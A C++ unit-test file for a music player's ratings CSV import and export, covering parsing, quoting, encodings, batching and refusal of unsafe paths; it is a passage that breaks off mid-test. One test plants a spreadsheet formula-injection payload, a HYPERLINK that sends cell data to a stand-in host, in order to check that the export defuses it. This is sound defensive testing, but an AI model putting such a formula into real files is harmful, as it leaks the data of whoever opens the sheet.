#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <csignal>
#include <cstring>
#include <fstream>
#include <future>
#include <thread>

#include "ipc/command_registry.hpp"
#include "library/library_database.hpp"
#include "stats/ratings_csv.hpp"
#include "stats/ratings_tags.hpp"
#include "stats/stand_in_build.hpp"
#include "stats_fixture.hpp"
#include "support/audio_fixtures.hpp"
#include "support/test_app.hpp"

using namespace mavelin;
using namespace mavelin::stats::test;
namespace fs = std::filesystem;

namespace {

struct CsvStore : StoreApp {
    std::shared_ptr<library::LibraryDatabase> library = library::open_library_db(dir / "library");
    CsvStore() { app.state().manage(library); }
    void add_library_row(const std::string& path, const char* title, const char* artist) {
        auto text = [](const char* t) { return t ? sqlite::quote_literal(t) : std::string("NULL"); };
        library->locked([&](sqlite::Connection& c) {
            c.exec("INSERT INTO library_tracks (path, title, artist, file_size, date_added, date_modified) VALUES (" +
                   sqlite::quote_literal(path) + ", " + text(title) + ", " + text(artist) + ", 1, '', '')");
        });
    }
    json import(const fs::path& p) {
        auto r = mavelin::test::invoke(app, "import_ratings_csv", json{{"csvPath", p.string()}});
        EXPECT_TRUE(r.ok) << r.text;
        return r.value();
    }
    // A file below the folder with some bytes; its path.
    std::string file(const std::string& rel) {
        auto p = dir / "music" / rel;
        fs::create_directories(p.parent_path());
        mavelin::test::write_file(p, "x");
        return p.string();
    }
    int rating(const std::string& path) {
        return static_cast<int>(count(*db, "SELECT rating FROM track_stats WHERE path = " + sqlite::quote_literal(path)));
    }
};

}  // namespace

TEST(RatingsCsv, RatingWords) {
    using R = std::optional<std::variant<std::uint8_t, stats::CsvSkip>>;
    auto value = [](std::string_view t) -> int {
        auto r = stats::parse_csv_rating(t);
        if (!r) return -1;
        if (std::holds_alternative<stats::CsvSkip>(*r)) return 0;
        return std::get<std::uint8_t>(*r);
    };
    for (auto [text, want] : std::vector<std::pair<std::string, int>>{
             {"Like", 5}, {"YES", 5}, {"true", 5}, {"good", 5}, {"OK", 3}, {"neutral", 3}, {"dislike", 1},
             {"No", 1}, {"false", 1}, {"bad", 1}, {"+05", 5}, {"3", 3}, {"0", 0}, {"00", 0}, {"+0", 0},
             {"", -1}, {"+", -1}, {"-", -1}, {"-1", -1}, {"6", -1}, {"99999999999", -1}, {"great", -1}, {" 4", -1},
             // A whole number as written with its decimals (by a float column, or with a
             // decimal comma): the number; a fraction is no rating.
             {"4.0", 4}, {"5,00", 5}, {"+3.0", 3}, {"0.0", 0}, {"4.5", -1}, {"4,01", -1}, {"4.", -1},
             {".0", -1}, {"6.0", -1}, {"4.0.0", -1}}) {
        EXPECT_EQ(value(text), want) << text;
    }
    (void)R{};
}

TEST(RatingsCsv, ExportImportsBackWithCommasQuotesAndLineBreaks) {
    CsvStore s;
    auto music = s.dir / "music";
    fs::create_directories(music);
    const std::string odd = (music / "say \"hi\", now.mp3").string();
    const std::string plain = (music / "plain.mp3").string();
    mavelin::test::write_file(odd, "x");
    mavelin::test::write_file(plain, "x");
    add_track(*s.db, odd, 3, 4, ", title, artist", ", 'Line one\nline \"two\", end', 'A, B'");
    add_track(*s.db, plain, 9, 2);
    add_track(*s.db, "/not/rated.mp3", 50, 0);

    auto csv = s.dir / "out.csv";
    auto r = mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}});
    ASSERT_TRUE(r.ok) << r.text;
    EXPECT_EQ(r.value(), 2);
    const std::string text = mavelin::test::read_file(csv);
    EXPECT_EQ(text, "path,rating,title,artist\n\"" + (music / "say \"\"hi\"\", now.mp3").string() +
                        "\",4,\"Line one\nline \"\"two\"\", end\",\"A, B\"\n\"" + plain + "\",2,\"\",\"\"\n");

    exec(*s.db, "UPDATE track_stats SET rating = 0");
    // A hand-made line after the multi-line record keeps its physical line number.
    mavelin::test::write_file(csv, text + "nowhere.mp3,7\n");
    auto result = s.import(csv);
    EXPECT_EQ(result["imported"], 2);
    EXPECT_EQ(result["skipped"], 1);
    EXPECT_EQ(result["errors"], json::array({"Line 5: invalid rating '7' (expected 1-5 or like/dislike)"}));
    EXPECT_EQ(s.rating(odd), 4);
    EXPECT_EQ(s.rating(plain), 2);

    // No rated track: the header alone.
    exec(*s.db, "UPDATE track_stats SET rating = 0");
    EXPECT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}}).value(), 0);
    EXPECT_EQ(mavelin::test::read_file(csv), "path,rating,title,artist\n");
    EXPECT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", "rel.csv"}}).error(),
              "Ungültiges Exportziel: „rel.csv“ — bitte einen Ordner bzw. eine Datei auswählen.");
    EXPECT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", (s.dir / "no/x.csv").string()}})
                  .error(),
              "Failed to create CSV file: No such file or directory (os error 2)");
}

// A track rated but never played has a statistics row without names; the library knows them.
// Names the statistics row does hold win over the library's.
TEST(RatingsCsv, ExportTakesMissingNamesFromTheLibrary) {
    CsvStore s;
    add_track(*s.db, "/m/01 Café.mp3", 0, 4);
    add_track(*s.db, "/m/half.mp3", 0, 3, ", title", ", 'Own title'");
    add_track(*s.db, "/m/empty.mp3", 0, 2, ", title, artist", ", '', ''");
    add_track(*s.db, "/m/unknown.mp3", 0, 1);
    add_track(*s.db, "/m/kept.mp3", 0, 5, ", title, artist", ", 'Stats title', 'Stats artist'");
    s.add_library_row("/m/01 Café.mp3", "Café", "Zoë \"Z\"");
    s.add_library_row("/m/half.mp3", "Library title", "Library artist");
    s.add_library_row("/m/empty.mp3", nullptr, "Only artist");
    s.add_library_row("/m/kept.mp3", "Library title", "Library artist");

    auto csv = s.dir / "out.csv";
    auto r = mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}});
    ASSERT_TRUE(r.ok) << r.text;
    EXPECT_EQ(r.value(), 5);
    EXPECT_EQ(mavelin::test::read_file(csv),
              "path,rating,title,artist\n"
              "\"/m/kept.mp3\",5,\"Stats title\",\"Stats artist\"\n"
              "\"/m/01 Café.mp3\",4,\"Café\",\"Zoë \"\"Z\"\"\"\n"
              "\"/m/half.mp3\",3,\"Own title\",\"Library artist\"\n"
              "\"/m/empty.mp3\",2,\"\",\"Only artist\"\n"
              "\"/m/unknown.mp3\",1,\"\",\"\"\n");
}

TEST(RatingsCsv, HandMadeLinesAndTheirErrors) {
    CsvStore s;
    const std::string a = (s.dir / "a.mp3").string();
    mavelin::test::write_file(a, "x");
    auto csv = s.dir / "in.csv";
    mavelin::test::write_file(csv, "\xEF\xBB\xBFpath,rating\n"           // 1: the header behind a BOM
                                   "\n"                                  // 2
                                   "# comment\n"                         // 3
                                   "Path,rating\n"                       // 4: a header anywhere
                                   + a + ",Like\n"                       // 5
                                   + a + ",0\n"                          // 6: skipped, no error
                                   + a + ",7\n"                          // 7
                                   + a + "\n"                            // 8
                                   + a + ",\"4\"\r\n"                    // 9
                                   "\"" + a + "\"\n"                     // 10
                                   "\"" + a + "\",,,3,ignored\n"          // 11
                                   "caf\xE9.mp3,5\n"                     // 12
                                   + (s.dir / "gone.mp3").string() + ",5\n"  // 13
                                   "\"unclosed,5\n");                    // 14
    auto r = s.import(csv);
    EXPECT_EQ(r["imported"], 3);
    EXPECT_EQ(r["skipped"], 6);
    EXPECT_EQ(r["errors"], json::array({
                               "Line 7: invalid rating '7' (expected 1-5 or like/dislike)",
                               "Line 8: invalid format (expected: path,rating)",
                               "Line 10: invalid rating '' (expected 1-5 or like/dislike)",
                               "Line 12: read error: stream did not contain valid UTF-8",
                               "Line 13: file not found: " + (s.dir / "gone.mp3").string(),
                               "Line 14: unclosed quote",
                           }));
    EXPECT_EQ(s.rating(a), 3);  // the last line wins
    EXPECT_EQ(mavelin::test::invoke(s.app, "import_ratings_csv", json{{"csvPath", (s.dir / "none.csv").string()}})
                  .error(),
              "Failed to open CSV file: No such file or directory (os error 2)");
}

// The import writes its lines in batches of one transaction; a line that fails inside a
// batch sends the batch back to line-by-line writing, so the answers and the stored
// ratings are those of writing each line alone, in file order.
TEST(RatingsCsv, BatchedImportAnswersAsLineByLine) {
    CsvStore s;
    std::vector<std::string> files;
    for (int i = 0; i < 10; ++i) {
        files.push_back((s.dir / ("f" + std::to_string(i) + ".mp3")).string());
        mavelin::test::write_file(files.back(), "content " + std::to_string(i));
        if (i < 9) add_track(*s.db, files.back());  // f9 gets its row from the import
    }
    exec(*s.db, "CREATE TRIGGER refuse_f3 BEFORE UPDATE OF rating ON track_stats WHEN NEW.path = " +
                    sqlite::quote_literal(files[3]) + " BEGIN SELECT RAISE(ABORT, 'refused'); END");
    auto write_csv = [&](int offset) {
        std::string text = "path,rating\n";
        for (int i = 0; i < 1200; ++i) {
            text += (i % 97 == 0) ? std::string("x,9\n") : files[i % 10] + "," + std::to_string(1 + (i + offset) % 5) + "\n";
        }
        mavelin::test::write_file(s.dir / "in.csv", text);
    };

    write_csv(0);
    auto r = s.import(s.dir / "in.csv");
    int imported = 0, skipped = 0;
    std::vector<std::string> errors;
    for (int i = 0; i < 1200; ++i) {
        const int line = i + 2;
        if (i % 97 == 0) {
            errors.push_back("Line " + std::to_string(line) + ": invalid rating '9' (expected 1-5 or like/dislike)");
            ++skipped;
        } else if (i % 10 == 3) {
            errors.push_back("Line " + std::to_string(line) + ": rating error: ");
            ++skipped;
        } else {
            ++imported;
        }
    }
    EXPECT_EQ(r["imported"], imported);
    EXPECT_EQ(r["skipped"], skipped);
    ASSERT_EQ(r["errors"].size(), errors.size());
    for (std::size_t i = 0; i < errors.size(); ++i) {
        const auto got = r["errors"][i].get<std::string>();
        EXPECT_EQ(got.substr(0, errors[i].size()), errors[i]);
        if (errors[i].find("rating error") != std::string::npos) {
            EXPECT_NE(got.find("refused"), std::string::npos) << got;
        }
    }
    // The last line of each file wins (line 1199 is f9's, 1198 f8's ...).
    for (int f = 0; f < 10; ++f) {
        if (f == 3) continue;
        int last = 1190 + f;
        EXPECT_EQ(s.rating(files[f]), 1 + last % 5) << files[f];
    }
    EXPECT_EQ(s.rating(files[3]), 0);

    // Without the refusal every batch commits whole: 1,200 lines span three of them.
    exec(*s.db, "DROP TRIGGER refuse_f3");
    write_csv(2);
    r = s.import(s.dir / "in.csv");
    EXPECT_EQ(r["imported"], 1200 - 13);
    EXPECT_EQ(r["skipped"], 13);
    for (int f = 0; f < 10; ++f) EXPECT_EQ(s.rating(files[f]), 1 + (1190 + f + 2) % 5) << files[f];
}

// An import beside the background build of the query structures (a stand-in on a second
// connection) waits for its step under way: the batch began by reading and was refused at
// once when it came to write, and each line then polled alone for the lock until the busy
// time-out and was refused as well, the ratings lost.
TEST(RatingsCsv, AnImportBesideTheBackgroundBuildGoesBeforeItsNextStep) {
    CsvStore s;
    const std::vector<std::string> known{s.file("a.mp3"), s.file("b.mp3"), s.file("c.mp3")};
    for (const auto& path : known) add_track(*s.db, path);
    const std::string fresh = s.file("new.mp3");
    mavelin::test::write_file(s.dir / "known.csv", "path,rating\n" + known[0] + ",4\n" + known[1] + ",like\n" +
                                                       known[2] + ",2\n");
    mavelin::test::write_file(s.dir / "new.csv", "path,rating\n" + fresh + ",3\n");
    stats::test::StandInBuild build(*s.db, s.dir.path());
    for (const char* name : {"known.csv", "new.csv"}) {
        build.expect_within_a_few_steps(name, [&] {
            const auto r = s.import(s.dir / name);
            EXPECT_EQ(r["skipped"], 0) << r.dump();
        });
    }
    build.stop();
    EXPECT_EQ(s.rating(known[0]), 4);
    EXPECT_EQ(s.rating(known[1]), 5);
    EXPECT_EQ(s.rating(known[2]), 2);
    EXPECT_EQ(s.rating(fresh), 3);
}

// An import reads the end of each known track's file for its audio hash. Read inside the
// batch's hold of the statistics, a file slow to open (a disk spinning up, a share that
// stalls) kept every play end, rating and tag of the program waiting as long, for each of
// the batch's lines. A lease on the file stands in for the slow disk: opening it waits
// until the lease is given up.
TEST(RatingsCsv, AFileSlowToOpenHoldsUpNoOtherWriteOfTheStatistics) {
    CsvStore s;
    const auto slow = s.dir / "music" / "slow.mp3";
    fs::create_directories(slow.parent_path());
    mavelin::test::write_file(slow, std::string(8192, 'a'));
    add_track(*s.db, slow.string());
    add_track(*s.db, "/m/other.mp3");
    mavelin::test::write_file(s.dir / "in.csv", "path,rating\n" + slow.string() + ",4\n");

    // The kernel tells the lease's holder of an opening by SIGIO, which would end the tests.
    const auto previous = std::signal(SIGIO, SIG_IGN);
    const int fd = ::open(slow.c_str(), O_RDONLY | O_CLOEXEC);
    ASSERT_GE(fd, 0);
    if (::fcntl(fd, F_SETLEASE, F_WRLCK) != 0) {
        ::close(fd);
        std::signal(SIGIO, previous);
        GTEST_SKIP() << "no file leases here: " << std::strerror(errno);
    }
    auto import = std::async(std::launch::async, [&] { return s.import(s.dir / "in.csv"); });
    // The import is at the file: its opening waits for the lease to go.
    const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    while (::fcntl(fd, F_GETLEASE) == F_WRLCK && std::chrono::steady_clock::now() < until)
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    EXPECT_NE(::fcntl(fd, F_GETLEASE), F_WRLCK) << "the import never opened the file";

    auto rating = std::async(std::launch::async, [&] { stats::set_rating(*s.db, "/m/other.mp3", 3); });
    EXPECT_EQ(rating.wait_for(std::chrono::seconds(20)), std::future_status::ready)
        << "the rating waited for the import's file";
    ::fcntl(fd, F_SETLEASE, F_UNLCK);
    ::close(fd);
    rating.get();
    const auto r = import.get();
    std::signal(SIGIO, previous);
    EXPECT_EQ(r["imported"], 1) << r.dump();
    EXPECT_EQ(s.rating(slow.string()), 4);
    EXPECT_EQ(s.rating("/m/other.mp3"), 3);
}

TEST(RatingsCsv, EveryRatedTrackIsExportedBeyondTheOldCap) {
    CsvStore s;
    exec(*s.db,
         "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 100005) "
         "INSERT INTO track_stats (path, rating) SELECT '/m/' || i || '.mp3', 1 + i % 5 FROM n");
    auto csv = s.dir / "all.csv";
    EXPECT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}}).value(), 100005);
}

namespace {

// Writes `rows` (lists of texts) to `out` with Python's csv module, the way users' own
// scripts and spreadsheet exports write them: CRLF line ends, line breaks kept in quotes.
void write_with_python(const fs::path& out, const json& rows, const std::string& quoting,
                       const std::string& encoding = "utf-8", const std::string& delimiter = ",") {
    const auto rows_file = out.string() + ".rows.json";
    mavelin::test::write_file(rows_file, rows.dump());
    const std::string script = "import csv, json, sys\n"
                               "rows = json.load(open(sys.argv[1], encoding='utf-8'))\n"
                               "with open(sys.argv[2], 'w', newline='', encoding='" + encoding + "') as f:\n"
                               "    csv.writer(f, quoting=csv." + quoting + ", delimiter='" + delimiter +
                               "').writerows(rows)\n";
    mavelin::test::write_file(out.string() + ".py", script);
    ASSERT_EQ(mavelin::test::run_shell("python3 '" + out.string() + ".py' '" + rows_file + "' '" + out.string() + "'"),
              0);
}

}  // namespace

// A record's quoted title may hold a line break followed by text that reads like another
// record; it stays a title, and every error names the line its record starts on. The empty
// rows a spreadsheet saves with its sheet (",,,") hold nothing to import and are no error.
TEST(RatingsCsv, RecordsWrittenByPythonsCsvModuleImportAsRecords) {
    CsvStore s;
    const std::string four = s.file("Gamma/Third/04 Song Four.m4a"), intro = s.file("Alpha/01 Intro.mp3"),
                      odd = s.file("Beta/say \"hi\", then go.flac");
    const std::string gone = (s.dir / "gone.mp3").string();
    add_track(*s.db, four, 2, 4);
    for (const char* quoting : {"QUOTE_MINIMAL", "QUOTE_ALL"}) {
        SCOPED_TRACE(quoting);
        auto csv = s.dir / (std::string(quoting) + ".csv");
        write_with_python(csv,
                          json::array({
                              {"path", "rating", "title", "artist"},                // line 1
                              {intro, "5", "Intro\n" + four + ",1", "Band, The"},    // 2-3
                              {odd, "3", "He said \"hi\"", ""},                      // 4
                              {gone, "2", "multi\nline\ntitle", ""},                 // 5-7
                              {four + "x", "great", "secret title", "secret artist"},  // 8
                              {"", "", "", ""},                                      // 9: a sheet's empty row
                              {gone, "1", "", ""},                                   // 10
                              {"", "", "", ""},                                      // 11
                          }),
                          quoting);
        auto r = s.import(csv);
        EXPECT_EQ(r["imported"], 2);
        EXPECT_EQ(r["skipped"], 3);
        EXPECT_EQ(r["errors"], json::array({
                                   "Line 5: file not found: " + gone,
                                   "Line 8: invalid rating 'great' (expected 1-5 or like/dislike)",
                                   "Line 10: file not found: " + gone,
                               }));
        EXPECT_EQ(s.rating(four), 4);
        EXPECT_EQ(s.rating(intro), 5);
        EXPECT_EQ(s.rating(odd), 3);
    }
}

// The web view names the file: only ratings lists are read, and an error repeats at most
// the one field it is about, cut short.
TEST(RatingsCsv, ReadsOnlyRegularCsvOrTextFilesOfBoundedSize) {
    CsvStore s;
    const auto notes = s.dir / "notes.json", creds = s.dir / "credentials", folder = s.dir / "folder.csv",
               pipe = s.dir / "pipe.csv", big = s.dir / "big.csv";
    mavelin::test::write_file(notes, "user=alice,password=hunter2\n");
    mavelin::test::write_file(creds, "user=alice,password=hunter2\n");
    fs::create_directories(folder);
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    mavelin::test::write_file(big, "");
    fs::resize_file(big, (64u << 20) + 1);
    const std::pair<fs::path, std::string> refused[] = {
        {notes, "Keine CSV-Datei: " + notes.string()},
        {creds, "Keine CSV-Datei: " + creds.string()},
        {folder, "Failed to open CSV file: Is a directory (os error 21)"},
        {pipe, "Failed to open CSV file: not a regular file"},
        {big, "Failed to open CSV file: File too large (os error 27)"},
    };
    for (const auto& [path, text] : refused)
        EXPECT_EQ(mavelin::test::invoke(s.app, "import_ratings_csv", json{{"csvPath", path.string()}}).error(), text);

    const auto list = s.dir / "list.TXT";
    mavelin::test::write_file(list, "/m/a.mp3," + std::string(300, 'x') + ",secret\n/m/b.mp3,password=hunter2,x\n");
    EXPECT_EQ(s.import(list)["errors"],
              json::array({"Line 1: invalid rating '" + std::string(40, 'x') + "…' (expected 1-5 or like/dislike)",
                           "Line 2: invalid rating 'password=hunter2' (expected 1-5 or like/dislike)"}));
}

// Spreadsheets save "CSV UTF-8" with a byte-order mark, and CSV readers take it for the
// encoding's mark, not for text of the first field: the first line is a header or a track
// like any other.
TEST(RatingsCsv, AByteOrderMarkIsNoPartOfTheFirstRecord) {
    CsvStore s;
    const std::string a = s.file("Ärzte/01 Schrei nach Liebe.mp3"), b = s.file("b.flac");
    auto csv = s.dir / "sheet.csv";
    write_with_python(csv, json::array({{"path", "rating", "title", "artist"}, {a, "4", "Schrei", "Ärzte"}}),
                      "QUOTE_MINIMAL", "utf-8-sig");
    ASSERT_EQ(mavelin::test::read_file(csv).substr(0, 3), "\xEF\xBB\xBF");
    auto r = s.import(csv);
    EXPECT_EQ(r["errors"], json::array());
    EXPECT_EQ(r["imported"], 1);
    EXPECT_EQ(r["skipped"], 0);
    EXPECT_EQ(s.rating(a), 4);

    // Without a header the mark stands before the first track's path, plain or quoted.
    for (const std::string& first : {b + ",5\n", "\"" + b + "\",5,\"\",\"\"\n"}) {
        SCOPED_TRACE(first);
        mavelin::test::write_file(csv, "\xEF\xBB\xBF" + first + a + ",2\n");
        r = s.import(csv);
        EXPECT_EQ(r["errors"], json::array());
        EXPECT_EQ(r["imported"], 2);
        EXPECT_EQ(s.rating(b), 5);
        EXPECT_EQ(s.rating(a), 2);
        exec(*s.db, "UPDATE track_stats SET rating = 0");
    }
}

// Spreadsheets on older Macs end each line with a carriage return alone. Read at line
// feeds only, such a file was its header line and nothing else: the import answered no
// rating, no skip and no error.
TEST(RatingsCsv, LinesEndedByACarriageReturnAloneAreLines) {
    CsvStore s;
    const std::string a = s.file("a.mp3"), b = s.file("b.flac");
    auto csv = s.dir / "mac.csv";
    mavelin::test::write_file(csv, "path,rating,title,artist\r"                       // 1
                                   "\"" + a + "\",4,\"Two\rlines\",\"Band\"\r"       // 2-3: a break in the title
                                   + (s.dir / "gone.mp3").string() + ",5,,\r"        // 4
                                   "\r"                                               // 5
                                   + b + ",2,Title,Artist\r");                       // 6
    auto r = s.import(csv);
    EXPECT_EQ(r["imported"], 2);
    EXPECT_EQ(r["skipped"], 1);
    EXPECT_EQ(r["errors"], json::array({"Line 4: file not found: " + (s.dir / "gone.mp3").string()}));
    EXPECT_EQ(s.rating(a), 4);
    EXPECT_EQ(s.rating(b), 2);
}

// The save dialog may name a pipe or a device: writing into one is no file of ratings,
// and opening a pipe that nobody reads never returns, which left the export busy for good.
TEST(RatingsCsv, ExportRefusesATargetThatIsNoRegularFile) {
    CsvStore s;
    add_track(*s.db, "/m/a.mp3", 1, 4);
    const auto pipe = s.dir / "ratings.csv";
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    auto answer = std::async(std::launch::async, [&] {
        return mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", pipe.string()}});
    });
    if (answer.wait_for(std::chrono::seconds(30)) != std::future_status::ready) {
        // Let the blocked writer go before failing, so the test ends.
        std::ifstream drain(pipe);
        ADD_FAILURE() << "the export blocked on the pipe";
    }
    EXPECT_EQ(answer.get().error(), "Exportziel ist keine gewöhnliche Datei: „" + pipe.string() + "“");
    EXPECT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", "/dev/null"}}).error(),
              "Exportziel ist keine gewöhnliche Datei: „/dev/null“");
}

// Tracks are known by their full paths. A path written relative to wherever the program
// happened to be started names no track of the player: it must not pass for one, and must
// not add a second row of a recording that takes its plays along.
TEST(RatingsCsv, ARelativePathIsNoTrackOnDisk) {
    CsvStore s;
    const std::string song = s.file("Artist/song.mp3");
    add_track(*s.db, song, 7, 2);
    exec(*s.db, "UPDATE track_stats SET audio_hash = 'h1'");
    const auto before = fs::current_path();
    fs::current_path(s.dir / "music");
    auto csv = s.dir / "hand.csv";
    mavelin::test::write_file(csv, "Artist/song.mp3,5\n./Artist/song.mp3,4\n" + song + ",3\n");
    auto r = mavelin::test::invoke(s.app, "import_ratings_csv", json{{"csvPath", csv.string()}});
    fs::current_path(before);
    ASSERT_TRUE(r.ok) << r.error();
    EXPECT_EQ(r.value()["imported"], 1);
    EXPECT_EQ(r.value()["errors"], json::array({"Line 1: file not found: Artist/song.mp3",
                                                "Line 2: file not found: ./Artist/song.mp3"}));
    EXPECT_EQ(count(*s.db, "SELECT COUNT(*) FROM track_stats"), 1);
    EXPECT_EQ(count(*s.db, "SELECT SUM(play_count) FROM track_stats"), 7);
    EXPECT_EQ(s.rating(song), 3);
}

// Importing a file again, or a backup of the ratings the store holds, changes no rating that
// is already so: the time of the last rating change stays, the rated view keeps its order,
// and paired devices are not handed the old value as a change newer than their own.
TEST(RatingsCsv, ALineThatChangesNoRatingKeepsItsTime) {
    CsvStore s;
    const std::string kept = s.file("kept.mp3"), changed = s.file("changed.mp3"), twin = s.file("twin.mp3"),
                      other = s.file("other.mp3"), untimed = s.file("untimed.mp3");
    const std::string old_time = "'2024-01-01T00:00:00+00:00'";
    add_track(*s.db, kept, 3, 4, ", rating_updated_at", ", " + old_time);
    add_track(*s.db, changed, 3, 2, ", rating_updated_at", ", " + old_time);
    // Two files of one recording that disagree: rating one rates both.
    add_track(*s.db, twin, 1, 5, ", rating_updated_at, audio_hash", ", " + old_time + ", 'h'");
    add_track(*s.db, other, 1, 3, ", rating_updated_at, audio_hash", ", " + old_time + ", 'h'");
    add_track(*s.db, untimed, 1, 1);
    auto csv = s.dir / "backup.csv";
    mavelin::test::write_file(csv, kept + ",4\n" + changed + ",5\n" + twin + ",5\n" + untimed + ",1\n" + kept + ",4\n");
    auto r = s.import(csv);
    EXPECT_EQ(r["imported"], 5);
    EXPECT_EQ(r["errors"], json::array());
    auto time_of = [&](const std::string& p) {
        return *text(*s.db, "SELECT COALESCE(rating_updated_at, 'none') FROM track_stats WHERE path = " +
                                sqlite::quote_literal(p));
    };
    EXPECT_EQ(time_of(kept), "2024-01-01T00:00:00+00:00");
    EXPECT_NE(time_of(changed), "2024-01-01T00:00:00+00:00");
    EXPECT_EQ(s.rating(changed), 5);
    EXPECT_EQ(s.rating(other), 5);
    EXPECT_NE(time_of(twin), "2024-01-01T00:00:00+00:00");
    EXPECT_NE(time_of(untimed), "none");
}

// A spreadsheet set up for German (or French, Dutch…) writes "CSV" with semicolons between
// the fields, the comma being its decimal mark; a comma inside a path or title then stands
// unquoted. Such a file, with its header or without, imports as its comma-separated twin.
TEST(RatingsCsv, ASemicolonSeparatedSheetImportsItsRecords) {
    CsvStore s;
    const std::string a = s.file("Hello, World.mp3"), b = s.file("Ärzte; live/01 Zu spät.flac"),
                      c = s.file("plain.mp3");
    const std::string gone = (s.dir / "gone, really.mp3").string();
    for (const char* quoting : {"QUOTE_MINIMAL", "QUOTE_ALL"}) {
        for (bool header : {true, false}) {
            SCOPED_TRACE(std::string(quoting) + (header ? " with header" : " without header"));
            json rows = json::array({
                {a, "5", "Hello, World", "Band, The"},
                {b, "Like", "Zu spät; live", "Die Ärzte"},
                {gone, "3", "", ""},
                {c, "2", "Two\nlines", "x"},
            });
            if (header) rows.insert(rows.begin(), json::array({"path", "rating", "title", "artist"}));
            auto csv = s.dir / "sheet.csv";
            write_with_python(csv, rows, quoting, "utf-8-sig", ";");
            auto r = s.import(csv);
            const int first = header ? 2 : 1;
            EXPECT_EQ(r["errors"], json::array({"Line " + std::to_string(first + 2) + ": file not found: " + gone}));
            EXPECT_EQ(r["imported"], 3);
            EXPECT_EQ(r["skipped"], 1);
            EXPECT_EQ(s.rating(a), 5);
            EXPECT_EQ(s.rating(b), 5);
            EXPECT_EQ(s.rating(c), 2);
            exec(*s.db, "UPDATE track_stats SET rating = 0");
        }
    }
    // A comma-separated file whose fields hold semicolons stays comma-separated.
    auto csv = s.dir / "commas.csv";
    mavelin::test::write_file(csv, "\"" + c + "\",4,\"Part 1; Part 2\",\"A; B\"\n" + b + ",3\n");
    auto r = s.import(csv);
    EXPECT_EQ(r["errors"], json::array());
    EXPECT_EQ(r["imported"], 2);
    EXPECT_EQ(s.rating(c), 4);
    EXPECT_EQ(s.rating(b), 3);
}

// Titles and artists come from the files' tags. A spreadsheet that opens the export runs a
// cell beginning with "=", "+", "-" or "@" as a formula (a link that sends the sheet away, a
// command through DDE): such a name is written behind an apostrophe, as spreadsheets show
// text. The path and the rating, which the import reads back, stay as they are.
TEST(RatingsCsv, ExportedNamesAreNoFormulasOfASpreadsheet) {
    CsvStore s;
    const std::string a = s.file("a.mp3"), b = s.file("b.mp3"), c = s.file("c.mp3"), d = s.file("d.mp3");
    add_track(*s.db, a, 4, 5, ", title, artist", ", '=HYPERLINK(\"http://x.invalid/?\"&A1,\"Play\")', '@SUM(A1)'");
    add_track(*s.db, b, 3, 4, ", title, artist", ", '+44', '-M-'");
    add_track(*s.db, c, 2, 3, ", title, artist", ", char(9) || 'Tabbed', char(13) || 'Return'");
    add_track(*s.db, d, 1, 2, ", title, artist", ", 'Song = Love', 'Jay-Z'");
    auto csv = s.dir / "out.csv";
    ASSERT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}}).value(), 4);
    EXPECT_EQ(mavelin::test::read_file(csv),
              "path,rating,title,artist\n"
              "\"" + a + "\",5,\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"Play\"\")\",\"'@SUM(A1)\"\n"
              "\"" + b + "\",4,\"'+44\",\"'-M-\"\n"
              "\"" + c + "\",3,\"'\tTabbed\",\"'\rReturn\"\n"
              "\"" + d + "\",2,\"Song = Love\",\"Jay-Z\"\n");

    exec(*s.db, "UPDATE track_stats SET rating = 0");
    auto r = s.import(csv);
    EXPECT_EQ(r["imported"], 4);
    EXPECT_EQ(r["errors"], json::array());
    EXPECT_EQ(s.rating(a), 5);
    EXPECT_EQ(s.rating(b), 4);
    EXPECT_EQ(s.rating(c), 3);
    EXPECT_EQ(s.rating(d), 2);
}

// A sheet whose columns were moved, or a list another program wrote with the columns in
// its own order: the header names the path and the rating column, and the records are read
// by it. A record too short for those columns is one of the wrong format.
TEST(RatingsCsv, AHeaderNamesColumnsInAnyOrder) {
    CsvStore s;
    const std::string a = s.file("Hello, World.mp3"), b = s.file("b.flac");
    const std::string gone = (s.dir / "gone.mp3").string();
    for (const char* separator : {",", ";"}) {
        SCOPED_TRACE(separator);
        auto csv = s.dir / "moved.csv";
        write_with_python(csv,
                          json::array({
                              {"artist", "title", "Rating", "Path"},   // 1
                              {"Band, The", "Hello", "4", a},          // 2
                              {"", "Two\nlines", "dislike", b},        // 3-4
                              {"x", "y", "3", gone},                   // 5
                              {"only", "two"},                         // 6
                              {"x", "y", "7", a},                      // 7
                          }),
                          "QUOTE_MINIMAL", "utf-8", separator);
        auto r = s.import(csv);
        EXPECT_EQ(r["errors"], json::array({
                                   "Line 5: file not found: " + gone,
                                   "Line 6: invalid format (expected: path,rating)",
                                   "Line 7: invalid rating '7' (expected 1-5 or like/dislike)",
                               }));
        EXPECT_EQ(r["imported"], 2);
        EXPECT_EQ(r["skipped"], 3);
        EXPECT_EQ(s.rating(a), 4);
        EXPECT_EQ(s.rating(b), 1);
        exec(*s.db, "UPDATE track_stats SET rating = 0");
    }
}

// Data tools write a rating column with gaps as numbers with decimals ("4.0", beside an
// unnamed index column), and a German sheet writes them with a decimal comma ("4,0").
TEST(RatingsCsv, WholeRatingsWrittenWithDecimalsImport) {
    CsvStore s;
    const std::string a = s.file("a.mp3"), b = s.file("b.flac");
    auto csv = s.dir / "frame.csv";
    write_with_python(csv, json::array({{"", "path", "rating", "title"}, {"0", a, "4.0", "A"}, {"1", b, "1.0", "B"}}),
                      "QUOTE_MINIMAL");
    auto r = s.import(csv);
